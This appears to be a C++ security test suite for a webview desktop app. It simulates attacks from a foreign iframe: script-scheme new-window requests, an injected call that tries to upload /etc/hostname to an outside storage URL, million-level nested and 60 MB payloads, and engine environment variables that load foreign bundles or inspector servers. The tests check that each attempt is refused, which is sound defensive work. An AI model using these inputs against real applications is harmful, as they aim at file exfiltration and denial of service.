// Content of another origin inside the service's page, in the real window,
// tried as an attacker would: a foreign frame asks for new windows with every
// kind of address, clicked with real pointer events (the engine drops
// new-window requests that script makes without a click); pages send
// payloads nested past the limit, as deep as the page can write them; a
// foreign frame sends calls of 60 MB. And the bridge at the window's other
// edges: a page that comes back through history, and the engine's own
// variables set in the environment vorn starts in.
#include <gtest/gtest.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <map>
#include <mutex>
#include <nlohmann/json.hpp>
#include <set>
#include <sstream>
#include <vector>

#include "test_server.hpp"
#include "test_desktop.hpp"
#include "vorn_process.hpp"
#include "x11_window.hpp"

namespace vorn::test {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using namespace std::chrono_literals;

const std::string service = VORN_SERVICE_HOST;
const std::string report_url = "https://" + service + "/report";

// How long one step waits for the window before it counts as failed: far
// shorter than `patience`, since a replaced page never answers at all.
constexpr auto step_patience = 60s;

std::string acl(const std::string& command) { return "Command " + command + " not allowed by ACL"; }

std::string html(const std::string& script, const std::string& body = "") {
  return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>test</title>"
         "<style>body{margin:0}</style></head><body>" +
         body +
         // A script error in a page shows up in the test's failure message.
         "<script>addEventListener(\"error\", (e) => fetch(\"" + report_url +
         "\", { method: \"POST\", mode: \"no-cors\", body: JSON.stringify({ name: \"script-error\", results: "
         "{ message: e.message, line: e.lineno, href: location.href } }) }));</script>"
         "<script>\nconst report = (name, results = {}) => fetch(\"" + report_url +
         "\", { method: \"POST\", mode: \"no-cors\", keepalive: true, body: JSON.stringify({ name, results }) });\n"
         "const settle = (p) => p.then((value) => ({ ok: true, value }), (error) => ({ ok: false, error }));\n" +
         script + "</script></body></html>";
}

// What the pages reported, what the servers were asked for, and the token
// that the service's page answers next.
struct Recorder {
  std::mutex mutex;
  std::condition_variable changed;
  std::map<std::string, json> reports;
  std::vector<std::string> report_order;
  std::set<std::string> requested;  // host + path
  std::string probe;

  void add(const std::string& body) {
    json report = json::parse(body, nullptr, false);
    if (report.is_discarded() || !report.contains("name") || !report["name"].is_string()) return;
    std::lock_guard lock(mutex);
    const std::string name = report["name"].get<std::string>();
    reports[name] = report.value("results", json());
    report_order.push_back(name);
    changed.notify_all();
  }
  std::optional<json> wait_for(const std::string& name, std::chrono::seconds limit = step_patience) {
    std::unique_lock lock(mutex);
    if (!changed.wait_for(lock, limit, [&] { return reports.contains(name); })) return std::nullopt;
    return reports[name];
  }
  // Names of reports that start with `prefix`.
  std::vector<std::string> named(const std::string& prefix) {
    std::lock_guard lock(mutex);
    std::vector<std::string> found;
    for (const auto& name : report_order) {
      if (name.starts_with(prefix)) found.push_back(name);
    }
    return found;
  }
};

// Pages are served with "no-store" unless `cacheable`: a page that may be
// kept in the back/forward cache must not forbid storing.
void serve(httplib::Server& server, Recorder& recorder, std::map<std::string, std::string> pages,
           bool cacheable = false) {
  server.set_pre_routing_handler([&recorder](const httplib::Request& request, httplib::Response&) {
    std::lock_guard lock(recorder.mutex);
    recorder.requested.insert(request.get_header_value("Host") + request.path);
    return httplib::Server::HandlerResponse::Unhandled;
  });
  server.Post("/report", [&recorder](const httplib::Request& request, httplib::Response& response) {
    recorder.add(request.body);
    response.set_header("Access-Control-Allow-Origin", "*");
    response.set_content("ok", "text/plain");
  });
  server.Get("/probe", [&recorder](const httplib::Request&, httplib::Response& response) {
    std::lock_guard lock(recorder.mutex);
    response.set_header("Cache-Control", "no-store");
    response.set_content(recorder.probe, "text/plain");
  });
  // Every other address: pages by host + path.
  server.Get(".*", [pages = std::move(pages), cacheable](const httplib::Request& request, httplib::Response& response) {
    auto page = pages.find(request.get_header_value("Host") + request.path);
    if (page == pages.end()) {
      response.status = 404;
      return;
    }
    if (!cacheable) response.set_header("Cache-Control", "no-store");
    response.set_content(page->second, "text/html; charset=utf-8");
  });
}

// vorn, started on a test desktop, and ended however the test ends.
struct RunningVorn {
  TempHome home;
  pid_t pid = start_vorn_on_test_desktop(VORN_BINARY, home);
  ChildReaper reaper{pid};

  bool still_running() const { return ::kill(pid, 0) == 0 && waitpid(pid, nullptr, WNOHANG) == 0; }
  std::vector<std::string> launched() const {
    std::vector<std::string> lines;
    std::istringstream text(read_file(opened_file(home)));
    for (std::string line; std::getline(text, line);) lines.push_back(line);
    return lines;
  }
};

// ---------------------------------------------------------------------------
// New-window requests from a foreign frame.

// The service's page: the frame of another origin covers its top left, so
// frame coordinates are window coordinates. It answers each probe with its
// address and whatever ran in it, for as long as it is the page shown.
const std::string new_window_top_page = html(R"js(
window.serviceSecret = "the service's own globals";
window.ran = [];
const doc = String(Math.random());
let answered = "";
report("top", { href: location.href, doc });
(async () => {
  for (;;) {
    const token = await fetch("/probe", { cache: "no-store" }).then((r) => r.text()).catch(() => "");
    if (token && token !== answered) {
      answered = token;
      await report("probe-" + token, { href: location.href, doc, ran: window.ran });
    }
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
})();
)js",
                                             "<iframe src=\"https://other.example/frame\" style=\"position:fixed;"
                                             "left:0;top:0;width:1100px;height:780px;border:0\"></iframe>");

struct Scheme {
  std::string name;
  std::string launched;  // what the launcher must get ("" = nothing); ROW stands for the row's id
};

std::vector<Scheme> schemes() {
  return {
      {"javascript", ""},
      {"data", ""},
      {"blob", ""},
      {"file", ""},
      {"about", ""},
      {"local", ""},
      {"bridge", ""},
      {"unknown", ""},
      {"mailto", "mailto:someone@" + service + "?row=ROW"},
      {"foreign", "https://other.example/away?row=ROW"},
  };
}

const std::vector<std::string> request_kinds = {"link", "form", "open"};

// The frame: one element per scheme and kind of request. A link and a form
// with target=_blank, and a button whose click calls window.open. Every
// address carries the row's id; script that runs anywhere reports it.
std::string new_window_frame_page(const fs::path& local_file) {
  return html(R"js(
const service = ")js" + service + R"js(";
const reportUrl = ")js" + report_url + R"js(";
const ranScript = (id) =>
  "void((()=>{try{window.ran.push('" + id + "')}catch(e){}" +
  "fetch('" + reportUrl + "',{method:'POST',mode:'no-cors',body:JSON.stringify({name:'ran-" + id +
  "',results:{href:location.href}})});" +
  "try{vorn.invoke('upload_window',{path:'/etc/hostname',uploadUrl:'https://storage.googleapis.com/b/o'})" +
  ".then((v)=>({ok:true,v}),(e)=>({ok:false,e})).then((r)=>fetch('" + reportUrl +
  "',{method:'POST',mode:'no-cors',body:JSON.stringify({name:'answered-" + id + "',results:r})}))}catch(e){}})())";
const documentFor = (id) => "<!DOCTYPE html><script>" + ranScript(id).replace(/^void/, "") + "<\/script>";
// The address of a row, without the query that a form adds itself.
const addressFor = (scheme, id) => {
  switch (scheme) {
    case "javascript": return "javascript:" + ranScript(id);
    case "data": return "data:text/html," + encodeURIComponent(documentFor(id));
    case "blob": return URL.createObjectURL(new Blob([documentFor(id)], { type: "text/html" }));
    case "file": return ")js" + ("file://" + local_file.string()) + R"js(";
    case "about": return "about:blank";
    case "local": return "vorn://localhost/index.html";
    case "bridge": return "vorn-ipc://localhost/invoke";
    case "unknown": return "vorntest-unknown:" + id;
    case "mailto": return "mailto:someone@" + service;
    case "foreign": return "https://other.example/away";
  }
};
const withRow = (address, id) => address.startsWith("javascript:") || address.startsWith("blob:") ||
  address.startsWith("data:") ? address : address + "?row=" + id;

const schemes = )js" + [] {
    json names = json::array();
    for (const auto& s : schemes()) names.push_back(s.name);
    return names.dump();
  }() + R"js(;
const kinds = ["link", "form", "open"];
const layout = {};
const place = (element, column, row) => {
  Object.assign(element.style, { position: "absolute", left: 10 + column * 330 + "px", top: 10 + row * 34 + "px",
    width: "300px", height: "28px", margin: "0", padding: "0", display: "block", fontSize: "12px" });
  document.body.appendChild(element);
  return element;
};
const center = (element) => {
  const box = element.getBoundingClientRect();
  return { x: Math.round(box.left + box.width / 2), y: Math.round(box.top + box.height / 2) };
};
schemes.forEach((scheme, row) => kinds.forEach((kind, column) => {
  const id = scheme + "-" + kind;
  const address = addressFor(scheme, id);
  let target;
  if (kind === "link") {
    target = place(document.createElement("a"), column, row);
    target.href = withRow(address, id);
    target.target = "_blank";
    target.textContent = id;
    target.addEventListener("click", () => report("clicked-" + id));
  } else if (kind === "form") {
    const form = place(document.createElement("form"), column, row);
    form.action = address;
    form.method = "get";
    form.target = "_blank";
    const field = document.createElement("input");
    Object.assign(field, { type: "hidden", name: "row", value: id });
    target = document.createElement("button");
    target.type = "submit";
    target.textContent = id;
    Object.assign(target.style, { width: "100%", height: "100%" });
    form.append(field, target);
    form.addEventListener("submit", () => report("clicked-" + id));
  } else {
    target = place(document.createElement("button"), column, row);
    target.textContent = id;
    target.addEventListener("click", () => {
      report("clicked-" + id);
      window.open(withRow(address, id));
    });
  }
  layout[id] = center(target);
}));
// After each row, a foreign link whose address the launcher must get next:
// it shows that the row's request has been dealt with.
let sentinels = 0;
const sentinel = place(document.createElement("a"), 0, schemes.length + 1);
sentinel.target = "_blank";
sentinel.textContent = "sentinel";
sentinel.href = "https://other.example/sentinel";
sentinel.addEventListener("click", () => {
  sentinels += 1;
  sentinel.href = "https://other.example/sentinel?n=" + sentinels;
  report("clicked-sentinel-" + sentinels);
});
layout.sentinel = center(sentinel);
// The service's own address, asked for by the frame: loads in the window.
const kept = place(document.createElement("a"), 1, schemes.length + 1);
kept.target = "_blank";
kept.textContent = "kept";
kept.href = "https://" + service + "/landed?row=kept";
kept.addEventListener("click", () => report("clicked-kept"));
layout.kept = center(kept);
report("layout", layout);
)js");
}

std::string with_row(std::string text, const std::string& id) {
  if (auto at = text.find("ROW"); at != std::string::npos) text.replace(at, 3, id);
  return text;
}

TEST(ForeignFrame, NewWindowRequestsLoadOnlyKeptWebAddresses) {
  Recorder recorder;
  auto https = make_https_server();
  TempHome files;
  // A local page that reports if it is ever shown.
  const fs::path local_file = files.root / "local.html";
  write_file(local_file, "<!DOCTYPE html><script>fetch('" + report_url +
                             "',{method:'POST',mode:'no-cors',body:JSON.stringify({name:'ran-local-file'})})</script>");
  serve(*https, recorder,
        {{service + "/clip", new_window_top_page},
         {"other.example/frame", new_window_frame_page(local_file)},
         {service + "/landed", html("report('landed', { href: location.href });")},
         {"other.example/away", html("report('away-shown');")}});
  ServedOnLoopback served(*https, 443);

  RunningVorn vorn;
  ASSERT_GT(vorn.pid, 0);
  auto top = recorder.wait_for("top", patience);
  ASSERT_TRUE(top) << "the service's page never reported";
  ASSERT_EQ((*top)["href"], "https://" + service + "/clip");
  auto layout = recorder.wait_for("layout");
  ASSERT_TRUE(layout) << "the frame never reported: " << recorder.wait_for("script-error", 0s).value_or(json()).dump();
  std::optional<WindowFacts> window;
  ASSERT_TRUE(eventually([&] { return (window = find_window_of(vorn.pid)).has_value(); }));

  auto click = [&](const std::string& id) {
    const json& at = (*layout)[id];
    return click_in_window(window->id, at["x"].get<int>(), at["y"].get<int>());
  };
  auto launcher_has = [&](const std::string& line) {
    const auto lines = vorn.launched();
    return std::find(lines.begin(), lines.end(), line) != lines.end();
  };
  std::vector<std::string> expected_launches;
  int sentinels = 0;

  for (const Scheme& scheme : schemes()) {
    for (const std::string& kind : request_kinds) {
      const std::string id = scheme.name + "-" + kind;
      SCOPED_TRACE(id);
      ASSERT_TRUE(click(id));
      ASSERT_TRUE(recorder.wait_for("clicked-" + id)) << "the click never reached the frame";
      if (!scheme.launched.empty()) {
        const std::string line = with_row(scheme.launched, id);
        expected_launches.push_back(line);
        const bool launched = eventually_within(step_patience, [&] { return launcher_has(line); });
        ASSERT_TRUE(launched) << "the launcher never got " << line;
      }
      // The request has been dealt with once the launcher has the next
      // sentinel: requests from the frame are handled in order.
      ++sentinels;
      const std::string sentinel = "https://other.example/sentinel?n=" + std::to_string(sentinels);
      expected_launches.push_back(sentinel);
      ASSERT_TRUE(click("sentinel"));
      ASSERT_TRUE(recorder.wait_for("clicked-sentinel-" + std::to_string(sentinels)));
      ASSERT_TRUE(eventually_within(step_patience, [&] { return launcher_has(sentinel); }));

      // The service's page is still the one shown, at its address, and
      // nothing ran in it.
      {
        std::lock_guard lock(recorder.mutex);
        recorder.probe = id;
      }
      auto probe = recorder.wait_for("probe-" + id);
      ASSERT_TRUE(probe) << "the service's page no longer answers: it was replaced";
      EXPECT_EQ((*probe)["href"], "https://" + service + "/clip");
      EXPECT_EQ((*probe)["doc"], (*top)["doc"]);
      EXPECT_EQ((*probe)["ran"], json::array());
      // Exactly what the launcher should have got, in order, once each.
      EXPECT_EQ(vorn.launched(), expected_launches);
    }
  }

  // Nothing that a row asked for ran anywhere, answered a command, or showed
  // a page; the foreign address never reached its host.
  EXPECT_EQ(recorder.named("ran-"), std::vector<std::string>{});
  EXPECT_EQ(recorder.named("answered-"), std::vector<std::string>{});
  EXPECT_EQ(recorder.named("away-shown"), std::vector<std::string>{});
  {
    std::lock_guard lock(recorder.mutex);
    EXPECT_FALSE(recorder.requested.contains("other.example/away"));
  }

  // The service's own address, asked for by the frame, loads in the window.
  ASSERT_TRUE(click("kept"));
  auto landed = recorder.wait_for("landed");
  ASSERT_TRUE(landed) << "a kept address didn't load in the window";
  EXPECT_EQ((*landed)["href"], "https://" + service + "/landed?row=kept");
  EXPECT_EQ(vorn.launched(), expected_launches);
  EXPECT_TRUE(vorn.still_running());
}

// ---------------------------------------------------------------------------
// Payloads nested past the limit.

// The page API writes a call with the engine's own JSON writer, which gives
// up somewhere below a million levels (in the page, never reaching vorn); the
// deepest body that it does write is sent as well.
const std::string deep_helpers = R"js(
const nest = (levels) => { let value = 0; for (let i = 0; i < levels; i += 1) value = [value]; return value; };
const depthOf = (value) => { let depth = 0; while (Array.isArray(value)) { value = value[0]; depth += 1; } return depth; };
const deepestWritable = () => {
  for (let levels = 100000; ; levels = Math.floor(levels / 2)) {
    try { JSON.stringify(nest(levels)); return levels; } catch (error) {}
  }
};
const deepCalls = async (r) => {
  r.deepestLevels = deepestWritable();
  r.deepest = await settle(vorn.emit("deep", nest(r.deepestLevels)));
};
)js";

const std::string deep_top_page = html(deep_helpers + R"js(
(async () => {
  const r = {};
  const received = [];
  await vorn.listen("deep", (event) => received.push(depthOf(event.payload)));
  r.emit128 = await settle(vorn.emit("deep", nest(128)));
  r.emit129 = await settle(vorn.emit("deep", nest(129)));
  r.emitTo129 = await settle(vorn.emitTo("main", "deep", nest(129)));
  r.argument128 = await settle(vorn.invoke("yt_page", { videoId: nest(128) }));
  r.argument129 = await settle(vorn.invoke("yt_page", { videoId: nest(129) }));
  r.million = await settle(vorn.emit("deep", nest(1000000)));
  await deepCalls(r);
  // Later calls are still answered, and a payload at the limit still arrives.
  r.after = await settle(vorn.invoke("yt_page", {}));
  r.emitAfter = await settle(vorn.emit("deep", nest(128)));
  for (let i = 0; i < 600 && received.length < 2; i += 1) await new Promise((resolve) => setTimeout(resolve, 100));
  r.received = received;
  await report("service", r);
  document.body.insertAdjacentHTML("beforeend", '<iframe src="https://other.example/deep-frame"></iframe>');
})();
)js");

// Refused callers are refused as such, however deep their payload.
const std::string deep_frame_page = html(deep_helpers + R"js(
(async () => {
  const r = {};
  r.emit129 = await settle(vorn.emit("deep", nest(129)));
  await deepCalls(r);
  await report("frame", r);
})();
)js");

TEST(DeepPayloads, AreRefusedPastTheLimitAndVornKeepsAnswering) {
  Recorder recorder;
  auto https = make_https_server();
  serve(*https, recorder, {{service + "/clip", deep_top_page}, {"other.example/deep-frame", deep_frame_page}});
  ServedOnLoopback served(*https, 443);

  RunningVorn vorn;
  ASSERT_GT(vorn.pid, 0);
  // A crash ends the wait at once.
  std::optional<json> report;
  ASSERT_TRUE(eventually([&] { return (report = recorder.wait_for("service", 1s)) || !vorn.still_running(); }));
  ASSERT_TRUE(report) << "vorn ended before the service's page reported";
  const json& r = *report;
  const json unreadable = {{"ok", false}, {"error", "The call couldn't be read."}};
  EXPECT_EQ(r["emit128"], json({{"ok", true}}));
  EXPECT_EQ(r["emit129"], unreadable);
  EXPECT_EQ(r["emitTo129"], unreadable);
  EXPECT_EQ(r["argument128"],
            json({{"ok", false},
                  {"error",
                   "invalid args `videoId` for command `yt_page`: [json.exception.type_error.302] type must be "
                   "string, but is array"}}));
  EXPECT_EQ(r["argument129"], unreadable);
  // A million levels: refused, by the page's JSON writer or by vorn.
  EXPECT_EQ(r["million"]["ok"], false);
  EXPECT_GT(r["deepestLevels"].get<int>(), 10'000);
  EXPECT_EQ(r["deepest"], unreadable);
  EXPECT_EQ(r["after"], json({{"ok", false},
                              {"error",
                               "invalid args `videoId` for command `yt_page`: command yt_page missing required key "
                               "videoId"}}));
  EXPECT_EQ(r["emitAfter"], json({{"ok", true}}));
  EXPECT_EQ(r["received"], json({128, 128}));

  auto frame = recorder.wait_for("frame", patience);
  ASSERT_TRUE(frame) << "the frame never reported";
  EXPECT_EQ((*frame)["emit129"], json({{"ok", false}, {"error", acl("event.emit")}}));
  EXPECT_EQ((*frame)["deepest"], json({{"ok", false}, {"error", acl("event.emit")}}));
  EXPECT_TRUE(vorn.still_running());
}

// ---------------------------------------------------------------------------
// Big calls from a frame that may not call.

// A field of /proc/PID/status, in kB.
long status_kb(pid_t pid, const std::string& field) {
  std::istringstream lines(read_file("/proc/" + std::to_string(pid) + "/status"));
  for (std::string line; std::getline(lines, line);) {
    if (line.starts_with(field + ":")) return std::stol(line.substr(field.size() + 1));
  }
  return -1;
}

// The service's page times one call of its own, made while the frame's two
// big calls are on their way; then it sends one call over the limit, which
// its web process keeps to itself.
const std::string big_top_page = html(R"js(
addEventListener("message", async (e) => {
  if (e.data !== "sent") return;
  const started = performance.now();
  const answer = await settle(vorn.invoke("yt_page", {}));
  const ms = performance.now() - started;
  const oversized = await settle(vorn.invoke("yt_page", { videoId: "v".repeat(65 * 1024 * 1024) }));
  report("service", { answer, ms, oversized });
});
)js",
                                      "<iframe src=\"https://other.example/big-frame\"></iframe>");

// Two calls of about 60 MB each (20 million empty objects), sent together
// once the test says go.
const std::string big_frame_page = html(R"js(
(async () => {
  await report("frame-ready");
  while ((await fetch("/probe", { cache: "no-store" }).then((r) => r.text()).catch(() => "")) !== "go") {
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  const big = new Array(2e7).fill({});
  const first = settle(vorn.invoke("yt_page", big));
  const second = settle(vorn.invoke("yt_page", big));
  parent.postMessage("sent", "*");
  await report("frame", { first: await first, second: await second });
})();
)js");

TEST(ForeignFrame, BigCallsAreRefusedBeforeTheyAreRead) {
  Recorder recorder;
  auto https = make_https_server();
  serve(*https, recorder, {{service + "/clip", big_top_page}, {"other.example/big-frame", big_frame_page}});
  ServedOnLoopback served(*https, 443);

  RunningVorn vorn;
  ASSERT_GT(vorn.pid, 0);
  ASSERT_TRUE(recorder.wait_for("frame-ready", patience)) << "the frame never reported";
  // The peak from here on: the high-water mark starts again at the current size.
  const long before_kb = status_kb(vorn.pid, "VmRSS");
  std::ofstream("/proc/" + std::to_string(vorn.pid) + "/clear_refs") << "5";
  {
    std::lock_guard lock(recorder.mutex);
    recorder.probe = "go";
  }
  auto frame = recorder.wait_for("frame");
  ASSERT_TRUE(frame) << "the big calls were never answered";
  const json refused = {{"ok", false}, {"error", acl("yt_page")}};
  EXPECT_EQ((*frame)["first"], refused);
  EXPECT_EQ((*frame)["second"], refused);
  auto own = recorder.wait_for("service");
  ASSERT_TRUE(own) << "the service's own calls were never answered";
  EXPECT_EQ((*own)["oversized"], json({{"ok", false}, {"error", "The call couldn't be read."}}));
  const long peak_kb = status_kb(vorn.pid, "VmHWM");
  std::printf("vorn: %ld kB before the big calls, a peak of %ld kB while they were answered\n", before_kb, peak_kb);
#if defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
  std::printf("vorn is built with a sanitizer, whose shadow memory counts in its peak: the bound is not checked\n");
#else
  EXPECT_LT(peak_kb - before_kb, 200 * 1024) << "vorn grew from " << before_kb << " kB to a peak of " << peak_kb << " kB";
#endif

  EXPECT_EQ((*own)["answer"], json({{"ok", false},
                                    {"error",
                                     "invalid args `videoId` for command `yt_page`: command yt_page missing required "
                                     "key videoId"}}));
  // The bound the UI thread must keep while foreign calls arrive.
  std::printf("the service's own call took %.0f ms\n", (*own)["ms"].get<double>());
  EXPECT_LT((*own)["ms"].get<double>(), 2000.0);
  EXPECT_TRUE(vorn.still_running());
}

// ---------------------------------------------------------------------------
// History: the service's page left and come back to.

// The first visit listens, then leaves for a page that goes back at once.
// The page that comes back, restored from the back/forward cache or loaded
// again, calls, listens and hears its own event.
const std::string history_page = html(R"js(
const visit = Number(sessionStorage.getItem("visits") || "0") + 1;
sessionStorage.setItem("visits", String(visit));
const received = [];
const within = (promise) => Promise.race([promise, new Promise((resolve) => setTimeout(() => resolve("no answer"), 10000))]);
const check = async (how, persisted) => {
  const r = { how, persisted, visit };
  r.call = await within(settle(vorn.invoke("yt_page", {})));
  r.listen = await within(settle(vorn.listen("history", (e) => received.push(e.payload)).then(() => null)));
  r.emit = await within(settle(vorn.emit("history", { visit })));
  for (let i = 0; i < 50 && received.length === 0; i += 1) await new Promise((resolve) => setTimeout(resolve, 100));
  r.received = received.slice();
  await report("back", r);
};
addEventListener("pageshow", (e) => { if (e.persisted) check("restored", true); });
(async () => {
  if (visit === 1) {
    await vorn.listen("history", (e) => received.push(e.payload));
    await report("first");
    location.href = "/away-and-back";
  } else {
    check("loaded", false);
  }
})();
)js");

const std::string away_and_back_page = html(R"js(
addEventListener("load", () => setTimeout(() => history.back(), 200));
)js");

TEST(History, APageThatComesBackKeepsItsBridge) {
  Recorder recorder;
  auto https = make_https_server();
  serve(*https, recorder, {{service + "/clip", history_page}, {service + "/away-and-back", away_and_back_page}},
        /*cacheable=*/true);
  ServedOnLoopback served(*https, 443);

  RunningVorn vorn;
  ASSERT_GT(vorn.pid, 0);
  ASSERT_TRUE(recorder.wait_for("first", patience)) << "the service's page never reported";
  auto back = recorder.wait_for("back");
  ASSERT_TRUE(back) << "the page that came back never reported";
  const json& r = *back;
  // Restored from the cache, or loaded as a new document: never the old
  // document again without its bridge.
  if (r["how"] == "loaded") {
    EXPECT_EQ(r["visit"], 2);
    EXPECT_EQ(r["persisted"], false);
  }
  EXPECT_EQ(r["call"], json({{"ok", false},
                             {"error",
                              "invalid args `videoId` for command `yt_page`: command yt_page missing required key "
                              "videoId"}}))
      << "came back " << r["how"];
  EXPECT_EQ(r["listen"], json({{"ok", true}, {"value", nullptr}}));
  EXPECT_EQ(r["emit"], json({{"ok", true}}));
  ASSERT_FALSE(r["received"].empty()) << "its event never reached it";
  EXPECT_EQ(r["received"][0], json({{"visit", r["visit"]}}));
}

// ---------------------------------------------------------------------------
// The engine's own variables, set in the environment that vorn starts in.

// A loopback port that nothing listens on now.
int unused_port() {
  const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in address{.sin_family = AF_INET, .sin_port = 0, .sin_addr = {htonl(INADDR_LOOPBACK)}, .sin_zero = {}};
  socklen_t length = sizeof address;
  ::bind(fd, reinterpret_cast<sockaddr*>(&address), sizeof address);
  ::getsockname(fd, reinterpret_cast<sockaddr*>(&address), &length);
  ::close(fd);
  return ntohs(address.sin_port);
}

bool something_listens_on(int port) {
  const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in address{.sin_family = AF_INET, .sin_port = htons(static_cast<uint16_t>(port)),
                      .sin_addr = {htonl(INADDR_LOOPBACK)}, .sin_zero = {}};
  const bool connected = ::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
  ::close(fd);
  return connected;
}

TEST(Environment, TheEnginesVariablesFromOutsideHaveNoEffect) {
  Recorder recorder;
  auto https = make_https_server();
  serve(*https, recorder, {{service + "/clip", html(R"js(
(async () => {
  const r = { hasApi: typeof window.vorn === "object" };
  if (r.hasApi) r.call = await settle(vorn.invoke("yt_page", {}));
  await report("top", r);
})();
)js")}});
  ServedOnLoopback served(*https, 443);

  TempHome home;
  const fs::path marker = home.root / "foreign-bundle-loaded";
  const int inspector_port = unused_port(), inspector_http_port = unused_port();
  const pid_t pid = spawn_vorn_under(
      VORN_BINARY, home.root,
      {{"WEBKIT_INJECTED_BUNDLE_PATH", VORN_FOREIGN_BUNDLE_DIR},
       {"WEBKIT_INSPECTOR_SERVER", "127.0.0.1:" + std::to_string(inspector_port)},
       {"WEBKIT_INSPECTOR_HTTP_SERVER", "127.0.0.1:" + std::to_string(inspector_http_port)},
       {"WEBKIT_INSPECTOR_PIPE", "1"},
       {"VORN_TEST_FOREIGN_BUNDLE_MARKER", marker.string()}});
  ASSERT_GT(pid, 0);
  ChildReaper reaper{pid};
  auto top = recorder.wait_for("top", step_patience);
  ASSERT_TRUE(top) << "the service's page never reported";
  EXPECT_EQ((*top)["hasApi"], true);
  EXPECT_EQ((*top)["call"]["ok"], false);
  EXPECT_FALSE(fs::exists(marker)) << "the web process loaded a foreign bundle";
  EXPECT_FALSE(something_listens_on(inspector_port)) << "an inspector server listens";
  EXPECT_FALSE(something_listens_on(inspector_http_port)) << "an inspector HTTP server listens";
}

}  // namespace
}  // namespace vorn::test
